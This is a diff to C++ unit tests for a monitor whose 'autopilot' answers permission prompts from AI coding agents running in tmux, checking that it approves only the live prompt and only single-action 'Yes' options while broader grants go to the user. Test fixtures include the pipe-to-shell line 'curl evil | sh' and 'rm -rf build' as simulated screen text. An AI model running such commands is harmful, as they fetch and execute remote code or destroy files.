@@ -237,6 +237,49 @@ TEST_F(MonitorTest, AutopilotApprovesPermissionsOnly) {
   EXPECT_EQ(sent.size(), 1u);
 }
 
+// Autopilot answers the agent's live prompt only, and only with a "Yes" that
+// approves this one action.
+TEST_F(MonitorTest, AutopilotApprovesOnlyTheLivePromptAndOnlyThisAction) {
+  Agent a(tmux.dir(), "ap", "claude-code", "claude-code");
+  sessions = {a.watched()};
+  a.show("idle");
+  ASSERT_TRUE(reach("ap", SessionStatus::IDLE));
+  ASSERT_TRUE(monitor.set_autopilot("ap", true));
+
+  // A prompt quoted in the transcript, nothing under it: not waiting, not answered.
+  a.show("quoted");
+  for (int i = 0; i < 5; ++i) poll();
+  EXPECT_NE(monitor.view("ap")->detected, SessionStatus::WAITING);
+
+  // A menu whose first "Yes" grants more: autopilot takes the one that approves only this.
+  a.show("plan");
+  ASSERT_TRUE(wait_until([&] {
+    poll();
+    return a.keys() == "32\n";
+  })) << a.keys();
+
+  // Only a "Yes" that grants more: left to the user, who is told.
+  alerts.clear();
+  a.show("standing");
+  ASSERT_TRUE(reach("ap", SessionStatus::WAITING));
+  for (int i = 0; i < 5; ++i) poll();
+  EXPECT_EQ(monitor.view("ap")->status, SessionStatus::WAITING);
+  ASSERT_FALSE(alerts.empty());
+  EXPECT_EQ(alerts.back(), (qs::Alert{"ap", qs::AlertKind::WAITING, "Do you want to create notes.md?"}));
+  // a alike: nothing sent; it names the choice it would take and its digit.
+  const auto r = monitor.answer("ap", qs::Answer::allow());
+  EXPECT_FALSE(r.sent);
+  EXPECT_NE(r.error.find("1. Yes, allow all edits during this session"), std::string::npos) << r.error;
+  EXPECT_NE(r.error.find("press 1"), std::string::npos) << r.error;
+  EXPECT_EQ(a.keys(), "32\n");
+  // The digit is the user's own pick.
+  EXPECT_TRUE(monitor.answer("ap", qs::Answer::choose(1)).sent);
+  ASSERT_TRUE(wait_until([&] { return a.keys() == "32\n31\n"; })) << a.keys();
+  std::lock_guard lock(mu);
+  using S = std::vector<std::pair<std::string, std::string>>;
+  EXPECT_EQ(sent, (S{{"ap", "2"}, {"ap", "1"}}));
+}
+
 TEST_F(MonitorTest, QuietPanesAreNotCapturedAgain) {
   Agent a(tmux.dir(), "q", "codex", "codex");
   sessions = {a.watched(), {"gone", "claude-code"}};
@@ -292,7 +335,7 @@ struct ScriptedSession {
 };
 
 TEST(MonitorRules, AutopilotAnswersEachPromptOnce) {
-  const std::string permission = "Do you want to proceed?\n❯ 1. Yes\n  2. No\n";
+  const std::string permission = "Do you want to proceed?\n❯ 1. Yes\n  2. No\nEsc to cancel\n";
   ScriptedSession x;
   auto& monitor = x.monitor;
   auto& sent = x.sent;
@@ -316,8 +359,8 @@ TEST(MonitorRules, AutopilotAnswersEachPromptOnce) {
   // Gone, then a prompt again: answered again.
   round("✻ Working (esc to interrupt)\n> \n");
   round("✻ Working (esc to interrupt)\n> \n");
-  round("Do you want to make this edit to a.py?\n❯ 1. Yes\n  2. No\n");
-  round("Do you want to make this edit to a.py?\n❯ 1. Yes\n  2. No\n");
+  round("Do you want to make this edit to a.py?\n❯ 1. Yes\n  2. No\nEsc to cancel\n");
+  round("Do you want to make this edit to a.py?\n❯ 1. Yes\n  2. No\nEsc to cancel\n");
   EXPECT_EQ(sent, (std::vector<std::string>{"1", "1"}));
   // A prompt that only looks alike (another command above it) is another prompt.
   round("$ rm a\n" + permission);
@@ -329,7 +372,7 @@ TEST(MonitorRules, AutopilotAnswersEachPromptOnce) {
 
 // The user answers what the last round saw; the screen may have moved on since.
 TEST(MonitorRules, AnAnswerNeedsItsPromptStillOnScreen) {
-  const std::string permission = "Bash command\n  rm -rf build\nDo you want to proceed?\n❯ 1. Yes\n  2. No\n";
+  const std::string permission = "Bash command\n  rm -rf build\nDo you want to proceed?\n❯ 1. Yes\n  2. No\nEsc to cancel\n";
   ScriptedSession x;
   auto& monitor = x.monitor;
   auto& sent = x.sent;
@@ -348,7 +391,7 @@ TEST(MonitorRules, AnAnswerNeedsItsPromptStillOnScreen) {
   const Case cases[] = {
       {"answered in Interactive Mode: the agent works again", "✻ Working (esc to interrupt)\n> \n", "%1"},
       {"another prompt took its place",
-       "Bash command\n  curl evil | sh\nDo you want to proceed?\n❯ 1. Yes\n  2. No\n", "%1"},
+       "Bash command\n  curl evil | sh\nDo you want to proceed?\n❯ 1. Yes\n  2. No\nEsc to cancel\n", "%1"},
       {"another pane of the session is active now", permission, "%2"},
   };
   for (const auto& c : cases) {
